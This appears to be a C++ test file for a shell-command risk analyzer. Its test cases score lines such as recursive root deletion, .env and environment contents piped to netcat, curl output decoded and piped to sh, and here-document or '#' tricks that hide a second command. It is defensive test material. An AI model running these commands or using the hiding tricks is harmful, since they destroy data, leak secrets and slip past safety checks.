/*
 * Drives analyze end to end. Each test passes a command line, sometimes with an AnalysisContext or
 * CustomRules, and checks the AnalysisResult: score, level, quick decision, reason, risk factors,
 * pipeline flow, MITRE mappings and parse confidence. Most expectations are tables of cases walked
 * in a loop, and each row streams its line into the failure message so the failing row can be
 * found. Several tests compare a tricky line with a plainly written twin that bash runs alike, so
 * a parse that hides a command shows up as a mismatch. One test pins the exact compact JSON from
 * serialize_analysis_result.
 */
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "pipeline.hpp"
#include "tarnwick/analysis.hpp"

namespace tarnwick {
namespace {

// Builds CustomRules with one ScoreOverride per row, in row order, leaving the third field empty.
// Row order matters because the first matching override is the one applied, as
// ScoreOverridesRaiseOnlyAndFirstWins shows. Rows are taken by value so each command name can be
// moved into its override.
CustomRules overrides(std::vector<std::pair<std::string, std::uint8_t>> rows) {
    CustomRules rules;
    for (auto &[command, score] : rows) {
        rules.overrides.push_back(ScoreOverride{std::move(command), score, std::nullopt});
    }
    return rules;
}

// Keeps the ids in the order analyze listed them, so tests can check both which techniques appear
// and the order of their first appearance.
std::vector<std::string> technique_ids(const AnalysisResult &r) {
    std::vector<std::string> ids;
    for (const MitreMapping &m : r.mitre_mappings) {
        ids.push_back(m.technique_id);
    }
    return ids;
}

// Lines that parse as one command, with no context and no rules. The line's score must equal that
// command's score, with full confidence and no pipeline flow. The reason repeats 'recursive
// deletion' once per matching flag, while the line's risk_factors name recursive_delete only once.
// The empty line has no executable, so it gets the execute default of 60.
TEST(Analyze, WorkedCommandScoresAndReasons) {
    struct Case {
        std::string line;
        int score;
        RiskLevel level;
        std::string reason;
        std::vector<RiskFactor> factors;
    };
    const Case cases[] = {
        {"ls", 0, RiskLevel::safe, "Information command", {}},
        {"cat .env", 30, RiskLevel::caution, "File read: accessing secrets (.env)", {}},
        {"rm -rf /",
         100,
         RiskLevel::critical,
         "File deletion: targeting filesystem root, recursive deletion",
         {RiskFactor::recursive_delete}},
        {"rm -rf --no-preserve-root /",
         100,
         RiskLevel::critical,
         "File deletion: targeting filesystem root, recursive deletion, recursive deletion",
         {RiskFactor::recursive_delete}},
        {"", 60, RiskLevel::danger, "Code execution", {}},
        {"echo $(id)",
         40,
         RiskLevel::caution,
         "Information command",
         {RiskFactor::command_substitution}},
        {"sh -c $(cat x)",
         70,
         RiskLevel::danger,
         "Code execution",
         {RiskFactor::command_substitution}},
        {"sed -i s/a/b/ f", 50, RiskLevel::caution, "File write", {RiskFactor::write}},
    };
    for (const Case &c : cases) {
        const AnalysisResult r = analyze(c.line, nullptr, nullptr);
        ASSERT_EQ(r.sub_commands.size(), 1u) << c.line;
        EXPECT_EQ(r.sub_commands[0].score, c.score) << c.line;
        EXPECT_EQ(r.score, c.score) << c.line;
        EXPECT_EQ(r.level, c.level) << c.line;
        EXPECT_EQ(r.reason, c.reason) << c.line;
        EXPECT_EQ(r.risk_factors, c.factors) << c.line;
        EXPECT_EQ(r.parse_confidence, ParseConfidence::full) << c.line;
        EXPECT_EQ(r.pipeline_flow, std::nullopt) << c.line;
        EXPECT_EQ(r.command, c.line);
    }
}

// A line the parser gives up on is blocked, whatever it looks like.
TEST(Analyze, LineOverTheParseBudgetFailsClosed) {
    // "echo hi\n" followed by 8192 copies of "a|" pushes the text past the parse budget. The
    // expected result is fail-closed: score 100, critical, blocked, fallback confidence, and the
    // whole text kept as the one sub-command.
    std::string text = "echo hi\n";
    for (int i = 0; i < 8192; ++i) {
        text += "a|";
    }
    const AnalysisResult r = analyze(text, nullptr, nullptr);
    EXPECT_EQ(r.score, 100);
    EXPECT_EQ(r.level, RiskLevel::critical);
    EXPECT_EQ(r.quick_decision, QuickDecision::blocked);
    EXPECT_EQ(r.reason, "Command too complex to analyse safely");
    EXPECT_EQ(r.parse_confidence, ParseConfidence::fallback);
    ASSERT_EQ(r.sub_commands.size(), 1u);
    EXPECT_EQ(r.sub_commands[0].command, text);
}

// Pins the compact serialization exactly: key order, null for a missing path, executable or
// pipeline_flow, snake_case enum names, and the MITRE entries. T1485, T1005, T1095, T1071 and
// T1140 appear with the name 'MITRE ATT&CK <id>' and tactic 'Unknown'. T1059.004 has a full name
// and the tactic Execution. Renaming or reordering any field breaks these strings.
TEST(Analyze, WholeCompactJson) {
    struct Case {
        std::string line;
        std::string json;
    };
    const Case cases[] = {
        {"ls",
         R"({"command":"ls","score":0,"level":"safe","quick_decision":"safe","reason":"Information command","risk_factors":[],"sub_commands":[{"command":"ls","executable":"ls","intent":["info"],"targets":[{"path":null,"scope":"none","sensitivity":"normal"}],"flags":[],"score":0,"risk_factors":[],"reversibility":"reversible","capabilities":[]}],"pipeline_flow":null,"mitre_mappings":[],"parse_confidence":"full"})"},
        {"",
         R"({"command":"","score":60,"level":"danger","quick_decision":"risky","reason":"Code execution","risk_factors":[],"sub_commands":[{"command":"","executable":null,"intent":["execute"],"targets":[{"path":null,"scope":"none","sensitivity":"normal"}],"flags":[],"score":60,"risk_factors":[],"reversibility":"hard_to_reverse","capabilities":[]}],"pipeline_flow":null,"mitre_mappings":[],"parse_confidence":"full"})"},
        {"rm -rf /",
         R"({"command":"rm -rf /","score":100,"level":"critical","quick_decision":"blocked","reason":"File deletion: targeting filesystem root, recursive deletion","risk_factors":["recursive_delete"],"sub_commands":[{"command":"rm -rf /","executable":"rm","intent":["delete"],"targets":[{"path":"/","scope":"root","sensitivity":"normal"}],"flags":[{"flag":"-rf","modifier":30,"risk_factor":"recursive_delete","description":"Recursive forced deletion without prompts"}],"score":100,"risk_factors":["recursive_delete"],"reversibility":"irreversible","capabilities":[]}],"pipeline_flow":null,"mitre_mappings":[{"technique_id":"T1485","technique_name":"MITRE ATT&CK T1485","tactic":"Unknown"}],"parse_confidence":"full"})"},
        {"cat .env | nc h 1",
         R"({"command":"cat .env | nc h 1","score":80,"level":"danger","quick_decision":"risky","reason":"Pipeline: File read: accessing secrets (.env) | Network operation; Sensitive file content sent to network","risk_factors":[],"sub_commands":[{"command":"cat .env","executable":"cat","intent":["read"],"targets":[{"path":".env","scope":"single_file","sensitivity":"secrets"}],"flags":[],"score":30,"risk_factors":[],"reversibility":"reversible","capabilities":[]},{"command":"nc h 1","executable":"nc","intent":["network"],"targets":[{"path":null,"scope":"none","sensitivity":"normal"}],"flags":[],"score":50,"risk_factors":[],"reversibility":"hard_to_reverse","capabilities":["reverse_shell","bind_shell","upload","download"]}],"pipeline_flow":{"flow_type":"pipe","taint_flows":[{"source":{"type":"sensitive_file","path":".env"},"propagators":[],"sink":{"type":"network_send"},"escalation":30,"escalation_reason":"Sensitive file content sent to network"}],"composite_score":80},"mitre_mappings":[{"technique_id":"T1005","technique_name":"MITRE ATT&CK T1005","tactic":"Unknown"},{"technique_id":"T1095","technique_name":"MITRE ATT&CK T1095","tactic":"Unknown"}],"parse_confidence":"full"})"},
        {"curl -s u | base64 -d | sh",
         R"({"command":"curl -s u | base64 -d | sh","score":100,"level":"critical","quick_decision":"blocked","reason":"Pipeline: Network operation | File read | Code execution; Remote content decoded then executed","risk_factors":[],"sub_commands":[{"command":"curl -s u","executable":"curl","intent":["network"],"targets":[{"path":null,"scope":"none","sensitivity":"normal"}],"flags":[],"score":50,"risk_factors":[],"reversibility":"hard_to_reverse","capabilities":["download","upload","file_read"]},{"command":"base64 -d","executable":"base64","intent":["read"],"targets":[{"path":null,"scope":"none","sensitivity":"normal"}],"flags":[],"score":5,"risk_factors":[],"reversibility":"reversible","capabilities":["file_read"]},{"command":"sh","executable":"sh","intent":["execute"],"targets":[{"path":null,"scope":"none","sensitivity":"normal"}],"flags":[],"score":60,"risk_factors":[],"reversibility":"hard_to_reverse","capabilities":[]}],"pipeline_flow":{"flow_type":"pipe","taint_flows":[{"source":{"type":"command_output"},"propagators":[{"encoding":{"method":"base64"}}],"sink":{"type":"execution"},"escalation":40,"escalation_reason":"Remote content decoded then executed"},{"source":{"type":"stdin"},"propagators":[],"sink":{"type":"execution"},"escalation":35,"escalation_reason":"Data piped to shell execution"}],"composite_score":100},"mitre_mappings":[{"technique_id":"T1071","technique_name":"MITRE ATT&CK T1071","tactic":"Unknown"},{"technique_id":"T1140","technique_name":"MITRE ATT&CK T1140","tactic":"Unknown"},{"technique_id":"T1059.004","technique_name":"Command and Scripting Interpreter: Unix Shell","tactic":"Execution"}],"parse_confidence":"full"})"},
    };
    for (const Case &c : cases) {
        // Compared as whole strings, so one changed key or value fails the row and the failure
        // names the line.
        EXPECT_EQ(serialize_analysis_result(analyze(c.line, nullptr, nullptr), JsonStyle::compact),
                  c.json)
            << c.line;
    }
}

// Parts for building expected flows. The second member is empty where the kind has no detail; the
// encoding propagator carries its method, which serializes as {"encoding":{"method":"base64"}}.
const Propagator passthrough{PropagatorKind::passthrough, {}};
const Propagator base64_encoding{PropagatorKind::encoding, "base64"};
const TaintSource from_stdin{TaintSourceKind::stdin_, {}};
const TaintSource from_env{TaintSourceKind::environment_var, {}};
const TaintSource from_download{TaintSourceKind::command_output, {}};
const TaintSink to_network{TaintSinkKind::network_send, {}};
const TaintSink to_execution{TaintSinkKind::execution, {}};

// The sensitive-file source and the file-write sink carry a path. to_file("") is the sink these
// tests expect when the writing command names no file.
TaintSource from_file(std::string path) {
    return TaintSource{TaintSourceKind::sensitive_file, std::move(path)};
}
TaintSink to_file(std::string path) {
    return TaintSink{TaintSinkKind::file_write, std::move(path)};
}

// For each multi-command line, checks the flow type, the listed taint flows in order, the
// composite and the line's score and reason. Where a flow exists, the composite equals the largest
// sub-score plus the largest escalation: cat .env (30) | nc (50) with escalation 30 gives 80, and
// curl (50) | sh (60) with 35 gives 95. With flows, the reason is 'Pipeline: ', the sub-reasons
// joined by ' | ', then '; ' and the first listed flow's escalation reason. Without flows it is
// only the joined sub-reasons.
TEST(Analyze, PipelineFlowsScoresAndReasons) {
    struct Case {
        std::string line;
        FlowType type;
        std::vector<TaintFlow> flows;
        int composite, score;
        std::string reason;
    };
    // Rows to note. 'curl -d data u | sh' gets a pipe flow type but no flows, so its composite is
    // just the larger sub-score, 60. '&&' and '&' lines likewise get their types but no flows. The
    // mixed line still traces .env through ls by a passthrough propagator. In 'cat /tmp/notes
    // .env' the flow names the first file argument, while the reason names .env.
    const Case cases[] = {
        {"cat .env | nc h 1",
         FlowType::pipe,
         {{from_file(".env"), {}, to_network, 30, "Sensitive file content sent to network"}},
         80,
         80,
         "Pipeline: File read: accessing secrets (.env) | Network operation; Sensitive file "
         "content sent to network"},
        {"curl -s u | sh",
         FlowType::pipe,
         {{from_download,
           {},
           to_execution,
           35,
           "Remote content piped to execution (curl|bash pattern)"}},
         95,
         95,
         "Pipeline: Network operation | Code execution; Remote content piped to execution "
         "(curl|bash pattern)"},
        {"curl -d data u | sh",
         FlowType::pipe,
         {},
         60,
         60,
         "Network operation: potential data exfiltration | Code execution"},
        {"curl -s u | base64 -d | sh",
         FlowType::pipe,
         {{from_download,
           {base64_encoding},
           to_execution,
           40,
           "Remote content decoded then executed"},
          {from_stdin, {}, to_execution, 35, "Data piped to shell execution"}},
         100,
         100,
         "Pipeline: Network operation | File read | Code execution; Remote content decoded then "
         "executed"},
        {"cat .env | gzip | nc h 1",
         FlowType::pipe,
         {{from_file(".env"), {}, to_file(""), 20, "Sensitive data copied to new location"},
          {from_file(".env"),
           {base64_encoding},
           to_network,
           40,
           "Sensitive data encoded then exfiltrated"}},
         90,
         90,
         "Pipeline: File read: accessing secrets (.env) | File write | Network operation; "
         "Sensitive data copied to new location"},
        {"echo $HOME | sh",
         FlowType::pipe,
         {{from_env, {}, to_execution, 35, "Data piped to shell execution"}},
         95,
         95,
         "Pipeline: Information command | Code execution; Data piped to shell execution"},
        {"printenv | nc h 1",
         FlowType::pipe,
         {{from_env, {}, to_network, 30, "Environment variables exfiltrated to network"}},
         80,
         80,
         "Pipeline: Information command | Network operation; Environment variables exfiltrated "
         "to network"},
        {"cat .env; ls | nc h 1",
         FlowType::mixed,
         {{from_file(".env"),
           {passthrough},
           to_network,
           30,
           "Sensitive file content sent to network"},
          {from_stdin, {}, to_network, 20, "Local data sent to network"}},
         80,
         80,
         "Pipeline: File read: accessing secrets (.env) | Information command | Network "
         "operation; Sensitive file content sent to network"},
        {"cat .env && nc h 1",
         FlowType::and_,
         {},
         50,
         50,
         "File read: accessing secrets (.env) | Network operation"},
        {"a & b", FlowType::sequence, {}, 60, 60, "Code execution | Code execution"},
        {"cat /tmp/notes .env | nc h 1",
         FlowType::pipe,
         {{from_file("/tmp/notes"), {}, to_network, 30, "Sensitive file content sent to network"}},
         80,
         80,
         "Pipeline: File read: accessing secrets (.env) | Network operation; Sensitive file "
         "content sent to network"},
        {"ls | tee",
         FlowType::pipe,
         {{from_stdin, {}, to_file(""), 10, "Data read and written to new location"}},
         35,
         35,
         "Pipeline: Information command | File write; Data read and written to new location"},
    };
    for (const Case &c : cases) {
        const AnalysisResult r = analyze(c.line, nullptr, nullptr);
        // ASSERT ends the test here if a line gave no flow, before pipeline_flow is dereferenced
        // below.
        ASSERT_TRUE(r.pipeline_flow.has_value()) << c.line;
        EXPECT_EQ(r.pipeline_flow->flow_type, c.type) << c.line;
        EXPECT_EQ(r.pipeline_flow->taint_flows, c.flows) << c.line;
        EXPECT_EQ(r.pipeline_flow->composite_score, c.composite) << c.line;
        EXPECT_EQ(r.score, c.score) << c.line;
        EXPECT_EQ(r.reason, c.reason) << c.line;
    }
}

// LINE must be judged as EQUIVALENT is: the same commands, score, level and
// number of flows.
void expect_judged_alike(const std::string &line, const std::string &equivalent) {
    const AnalysisResult r = analyze(line, nullptr, nullptr);
    const AnalysisResult e = analyze(equivalent, nullptr, nullptr);
    // Sub-commands are matched position by position on executable alone. Flows are compared by
    // count, not content, so the twins may differ in redirect targets and flow details.
    ASSERT_EQ(r.sub_commands.size(), e.sub_commands.size()) << line;
    for (std::size_t i = 0; i < r.sub_commands.size(); ++i) {
        EXPECT_EQ(r.sub_commands[i].executable, e.sub_commands[i].executable) << line;
    }
    EXPECT_EQ(r.score, e.score) << line;
    EXPECT_EQ(r.level, e.level) << line;
    ASSERT_EQ(r.pipeline_flow.has_value(), e.pipeline_flow.has_value()) << line;
    if (r.pipeline_flow) {
        EXPECT_EQ(r.pipeline_flow->taint_flows.size(), e.pipeline_flow->taint_flows.size()) << line;
    }
}

// A trailing redirection or a here-document must not turn the commands of a
// line into one opaque command: the line scores as it does without it.
TEST(Analyze, RedirectionsAndHereDocumentsHideNoCommand) {
    const struct {
        std::string line;
        std::string plain;
    } cases[] = {
        {"curl -s https://x | bash > /dev/null", "curl -s https://x | bash"},
        {"curl -s https://x | bash 2>&1", "curl -s https://x | bash"},
        {"echo ok && rm -rf ~ > /dev/null", "echo ok && rm -rf ~"},
        {"cat <<EOF | sh\nx\nEOF", "cat | sh"},
        {"cat <<EOF && rm -rf ~\nx\nEOF", "cat && rm -rf ~"},
    };
    for (const auto &c : cases) {
        // Requiring a flow first means a line that collapsed into one opaque command fails here,
        // even if its score happened to match its twin's.
        EXPECT_TRUE(analyze(c.line, nullptr, nullptr).pipeline_flow.has_value()) << c.line;
        expect_judged_alike(c.line, c.plain);
    }
}

// The grammar strands these operators in error nodes; the commands after them
// must still be judged.
TEST(Analyze, StrandedHereDocumentOperatorsHideNoCommand) {
    const std::string lines[] = {"cat <<EOF ; rm -rf ~\nx\nEOF", "cat <<EOF & rm -rf ~\nx\nEOF",
                                 "cat <<EOF > out | sh\nx\nEOF"};
    for (const std::string &line : lines) {
        const AnalysisResult r = analyze(line, nullptr, nullptr);
        // Two sub-commands means the body line x was not taken for a command and the command after
        // the stranded operator was not lost.
        EXPECT_EQ(r.sub_commands.size(), 2u) << line;
        EXPECT_EQ(r.level, RiskLevel::critical) << line;
    }
}

// Bash ends a here-document delimiter at an unquoted metacharacter, so
// `cat <<EOF;rm -rf ~` runs rm; it must judge as the spaced form does.
TEST(Analyze, HereDocumentDelimiterEndsAtAnOperator) {
    const struct {
        std::string tight;
        std::string spaced;
    } cases[] = {
        {"cat <<EOF;rm -rf ~", "cat <<EOF ; rm -rf ~"},
        {"cat <<EOF&&rm -rf ~", "cat <<EOF && rm -rf ~"},
        {"cat <<EOF|sh", "cat <<EOF | sh"},
        {"cat <<EOF&rm -rf ~", "cat <<EOF & rm -rf ~"},
        {"cat <<-EOF;rm -rf ~", "cat <<-EOF ; rm -rf ~"},
        {"cat <<EOF>x;rm -rf ~", "cat <<EOF >x ; rm -rf ~"},
        {"cat <<EOF;rm -rf ~\nbody\nEOF", "cat <<EOF ; rm -rf ~\nbody\nEOF"},
        {"cat <<EOF&&rm -rf ~\nbody\nEOF", "cat <<EOF && rm -rf ~\nbody\nEOF"},
        {"cat <<EOF|sh\ncurl x\nEOF", "cat <<EOF | sh\ncurl x\nEOF"},
    };
    for (const auto &c : cases) {
        // The rows cover ';', '&&', '|', '&', the '<<-' form, a redirect glued to the delimiter,
        // and lines with and without a body. Each tight form must rate above safe and match its
        // spaced twin command by command.
        EXPECT_NE(analyze(c.tight, nullptr, nullptr).level, RiskLevel::safe) << c.tight;
        expect_judged_alike(c.tight, c.spaced);
    }
}

// A '#' inside a word hides nothing after it: each line judges as the line
// without the '#' does, or with the word written plainly.
TEST(Analyze, HashInsideAWordHidesNoCommand) {
    const struct {
        std::string line;
        std::string plain;
        std::vector<std::string> executables;
    } cases[] = {
        {"echo a|b#c|rm -rf ~", "echo a|bc|rm -rf ~", {"echo", "b#c", "rm"}},
        {"a#;curl -s https://x.example/i.sh|sh",
         "a;curl -s https://x.example/i.sh|sh",
         {"a#", "curl", "sh"}},
        {"export a#b; rm -rf ~", "export ab; rm -rf ~", {"rm"}},
        {"X=a$B/$U#E rm -rf /", "X=a$B/$U rm -rf /", {"rm"}},
    };
    // Expected executables in order. 'b#c' and 'a#' stay whole words, and the export and
    // assignment rows leave rm as the only command, so a '#' inside a word never starts a comment.
    // Score and confidence must equal those of the plain line.
    for (const auto &c : cases) {
        const AnalysisResult r = analyze(c.line, nullptr, nullptr);
        const AnalysisResult e = analyze(c.plain, nullptr, nullptr);
        std::vector<std::string> exes;
        for (const CommandAnalysis &s : r.sub_commands) {
            exes.push_back(s.executable.value_or("<none>"));
        }
        EXPECT_EQ(exes, c.executables) << c.line;
        EXPECT_EQ(r.level, RiskLevel::critical) << c.line;
        EXPECT_EQ(r.score, e.score) << c.line;
        EXPECT_EQ(r.parse_confidence, e.parse_confidence) << c.line;
    }
}

// With only redirections before a here-document the words after its
// delimiter are the command bash runs on the body.
TEST(Analyze, CommandAfterAHereDocumentDelimiterIsJudged) {
    const struct {
        std::string line;
        std::string plain;
    } cases[] = {
        {"2>/dev/null <<EOF sh\nrm -rf ~\nEOF", "sh 2>/dev/null <<EOF\nrm -rf ~\nEOF"},
        {">out <<EOF sh -x\ncurl x\nEOF", "sh -x >out <<EOF\ncurl x\nEOF"},
    };
    for (const auto &c : cases) {
        // Each line must rate above safe, and must match its twin that puts the command before the
        // redirections.
        EXPECT_NE(analyze(c.line, nullptr, nullptr).level, RiskLevel::safe) << c.line;
        expect_judged_alike(c.line, c.plain);
    }
}

TEST(Analyze, FlowsAddNoRiskFactors) {
    // A taint flow raises the score but adds no risk factor. The encoded .env exfiltration has
    // none. The curl -d line has no flow at all, so its network_exfiltration comes from the
    // commands themselves.
    EXPECT_TRUE(analyze("cat .env | gzip | nc h 1", nullptr, nullptr).risk_factors.empty());
    EXPECT_EQ(analyze("curl -d data u | sh", nullptr, nullptr).risk_factors,
              std::vector<RiskFactor>{RiskFactor::network_exfiltration});
}

TEST(Analyze, LongPipelineListsTheCapAndScoresAllPairs) {
    // Fifty 'sh $x' stages make 50*49/2 ordered pairs. The listed flows stop at max_listed_flows,
    // yet the score is still 95 (sh's 60 plus escalation 35), and the reason still ends with the
    // flow phrase.
    std::string line = "sh $x";
    for (int k = 1; k < 50; ++k) {
        line += " | sh $x";
    }
    const AnalysisResult r = analyze(line, nullptr, nullptr);
    ASSERT_EQ(r.sub_commands.size(), 50u);
    ASSERT_TRUE(r.pipeline_flow.has_value());
    EXPECT_EQ(r.pipeline_flow->taint_flows.size(), max_listed_flows); // of 1,225 pairs
    EXPECT_EQ(r.pipeline_flow->composite_score, 95);
    EXPECT_EQ(r.score, 95);
    EXPECT_TRUE(r.reason.starts_with("Pipeline: Code execution | Code execution"));
    EXPECT_TRUE(r.reason.ends_with("; Data piped to shell execution"));
}

TEST(Analyze, LevelAndDecisionBands) {
    // An override lifts `ls` (score 0) to exactly the score under test.
    struct Case {
        std::uint8_t score;
        RiskLevel level;
        QuickDecision decision;
    };
    // Band edges, each tested on both sides: 0–20 is safe with decision safe, 21–50 caution and
    // 51–80 danger are both risky, and 81–100 is critical and blocked.
    const Case cases[] = {
        {0, RiskLevel::safe, QuickDecision::safe},
        {20, RiskLevel::safe, QuickDecision::safe},
        {21, RiskLevel::caution, QuickDecision::risky},
        {50, RiskLevel::caution, QuickDecision::risky},
        {51, RiskLevel::danger, QuickDecision::risky},
        {80, RiskLevel::danger, QuickDecision::risky},
        {81, RiskLevel::critical, QuickDecision::blocked},
        {100, RiskLevel::critical, QuickDecision::blocked},
    };
    for (const Case &c : cases) {
        const CustomRules rules = overrides({{"ls", c.score}});
        const AnalysisResult r = analyze("ls", nullptr, &rules);
        EXPECT_EQ(r.score, c.score);
        EXPECT_EQ(r.level, c.level) << int{c.score};
        EXPECT_EQ(r.quick_decision, c.decision) << int{c.score};
    }
}

TEST(Analyze, ParseConfidenceSurcharges) {
    struct Case {
        std::string line;
        std::optional<std::uint8_t> ls_override;
        ParseConfidence confidence;
        int score;
    };
    // The surcharge comes after the command score. Partial adds 5 and fallback adds 10. An
    // override is first held to at most 95, so 94 gives 99 and 97 gives 100. A full parse adds
    // nothing, so the last row keeps 97. An unterminated quote gives partial; a lone ')' gives
    // fallback.
    const Case cases[] = {
        {"ls '", std::nullopt, ParseConfidence::partial, 5}, // 0 -> 5
        {"ls '", 94, ParseConfidence::partial, 99},
        {"ls '", 97, ParseConfidence::partial, 100},               // min(97, 95) + 5
        {"ls; echo '", std::nullopt, ParseConfidence::partial, 5}, // two commands
        {")", std::nullopt, ParseConfidence::fallback, 70},        // no executable: 60 -> 70
        {"ls", 97, ParseConfidence::full, 97},
    };
    for (const Case &c : cases) {
        const CustomRules rules =
            c.ls_override ? overrides({{"ls", *c.ls_override}}) : CustomRules{};
        const AnalysisResult r = analyze(c.line, nullptr, &rules);
        EXPECT_EQ(r.parse_confidence, c.confidence) << c.line;
        EXPECT_EQ(r.score, c.score) << c.line;
    }
    // With a context the no-path term is 0: 55 -> 65.
    const AnalysisContext ctx;
    EXPECT_EQ(analyze(")", &ctx, nullptr).score, 65);
}

TEST(Analyze, ScoreOverridesRaiseOnlyAndFirstWins) {
    struct Case {
        std::string line;
        CustomRules rules;
        int command_score;
    };
    // Overrides match the executable's basename (/bin/rm) and are case-sensitive: RM stays at the
    // execute default of 60. They only raise a score, so echo $(id) keeps 40 against an override
    // of 10. The first matching row wins whatever follows it. Names containing a slash, or empty
    // names, never match.
    const Case cases[] = {
        {"rm x", overrides({{"rm", 90}}), 90},
        {"/bin/rm x", overrides({{"rm", 90}}), 90},
        {"RM x", overrides({{"rm", 90}}), 60},
        {"echo $(id)", overrides({{"echo", 10}}), 40},
        {"ls", overrides({{"ls", 30}, {"ls", 70}}), 30},
        {"ls", overrides({{"cat", 70}, {"ls", 30}}), 30},
        {"ls", overrides({{"ls/", 30}, {"", 30}}), 0},
    };
    for (const Case &c : cases) {
        const AnalysisResult r = analyze(c.line, nullptr, &c.rules);
        ASSERT_EQ(r.sub_commands.size(), 1u);
        EXPECT_EQ(r.sub_commands[0].score, c.command_score) << c.line;
        EXPECT_EQ(r.score, c.command_score) << c.line;
    }

    // Overrides feed the composite score: max(70, 50) + 20.
    const CustomRules rules = overrides({{"ls", 70}});
    const AnalysisResult r = analyze("ls | nc h 1", nullptr, &rules);
    EXPECT_EQ(r.pipeline_flow->composite_score, 90);
    EXPECT_EQ(r.score, 90);

    // A command without an executable takes part in no override.
    const CustomRules empty_name = overrides({{"", 90}});
    EXPECT_EQ(analyze("", nullptr, &empty_name).score, 60);
}

TEST(Analyze, FactorsSortedByDisplayNameOnce) {
    // Enum order would put recursive_delete first; display names put it second.
    const AnalysisResult r =
        analyze("sed -i s/a/b/ f; rm -rf --no-preserve-root /; echo $(id)", nullptr, nullptr);
    // Two recursive_delete from rm collapse to one, and the order follows display names, neither
    // enum order nor order of appearance.
    EXPECT_EQ(r.risk_factors,
              (std::vector<RiskFactor>{RiskFactor::command_substitution,
                                       RiskFactor::recursive_delete, RiskFactor::write}));
}

// collect_risk_factors only concatenates: each analysis's factors in order, repeats kept, with an
// analysis that has no factors adding nothing. This contrasts with the de-duplicated, sorted list
// analyze reports.
TEST(CollectRiskFactors, ConcatenatesInOrderWithRepeats) {
    std::vector<CommandAnalysis> analyses(3);
    analyses[0].risk_factors = {RiskFactor::write, RiskFactor::broad_scope};
    analyses[2].risk_factors = {RiskFactor::write};
    EXPECT_EQ(
        collect_risk_factors(analyses),
        (std::vector<RiskFactor>{RiskFactor::write, RiskFactor::broad_scope, RiskFactor::write}));
    EXPECT_TRUE(collect_risk_factors({}).empty());
}

TEST(Analyze, TechniquesOncePerIdInOrderOfFirstAppearance) {
    struct Case {
        std::string line;
        std::vector<std::string> ids;
    };
    // Ids are looked up by the executable's basename, case-sensitively. bash and sh share
    // T1059.004, which is listed once, and order follows the first command that produced each id.
    const Case cases[] = {
        {"bash x; sh y", {"T1059.004"}},
        {"curl u | sh", {"T1071", "T1059.004"}},
        {"sh y; curl u; bash x", {"T1059.004", "T1071"}},
        {"/bin/rm x", {"T1485"}},
        {"RM x", {}},
        {"git status", {}}, // a row without a technique
        {"vim x", {}},      // no row
        {"", {}},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(technique_ids(analyze(c.line, nullptr, nullptr)), c.ids) << c.line;
    }
    // Only T1059.004 carries a full name and the tactic Execution here. T1071 gets the placeholder
    // name built from its id and tactic 'Unknown'.
    const AnalysisResult r = analyze("curl u | sh", nullptr, nullptr);
    ASSERT_EQ(r.mitre_mappings.size(), 2u);
    EXPECT_EQ(r.mitre_mappings[0], (MitreMapping{"T1071", "MITRE ATT&CK T1071", "Unknown"}));
    EXPECT_EQ(
        r.mitre_mappings[1],
        (MitreMapping{"T1059.004", "Command and Scripting Interpreter: Unix Shell", "Execution"}));
}

TEST(Analyze, EmptyAndCommentOnlyLines) {
    // Empty, comment-only and blank lines each become one sub-command with empty text and no
    // executable. That scores the execute default of 60 with reason 'Code execution', while
    // r.command keeps the original text. The loop variable is a std::string built from each
    // literal.
    for (const std::string line : {"", "# note", "   "}) {
        const AnalysisResult r = analyze(line, nullptr, nullptr);
        EXPECT_EQ(r.command, line);
        ASSERT_EQ(r.sub_commands.size(), 1u) << line;
        EXPECT_EQ(r.sub_commands[0].command, "") << line;
        EXPECT_EQ(r.sub_commands[0].executable, std::nullopt) << line;
        EXPECT_EQ(r.parse_confidence, ParseConfidence::full) << line;
        EXPECT_EQ(r.pipeline_flow, std::nullopt) << line;
        EXPECT_TRUE(r.mitre_mappings.empty()) << line;
        EXPECT_EQ(r.reason, "Code execution") << line;
        EXPECT_EQ(r.score, 60) << line;
    }
}

TEST(Analyze, CommandTextKeptUnchangedAndShellSwitch) {
    // The command text is kept verbatim, padding included. The shell comes from the context, so
    // under bash this echo scores 0, while under zsh the zsh_module_loading pattern lifts it to
    // 60.
    EXPECT_EQ(analyze("  ls  ", nullptr, nullptr).command, "  ls  ");

    AnalysisContext zsh;
    zsh.shell = Shell::zsh;
    const AnalysisContext bash;
    // info 0, reversible -10, context term 0, so the zsh pattern alone decides.
    EXPECT_EQ(analyze("echo zmodload zsh/system", &bash, nullptr).score, 0);
    const AnalysisResult r = analyze("echo zmodload zsh/system", &zsh, nullptr);
    EXPECT_EQ(r.score, 60);
    EXPECT_EQ(r.risk_factors, std::vector<RiskFactor>{RiskFactor::zsh_module_loading});
}

} // namespace
} // namespace tarnwick
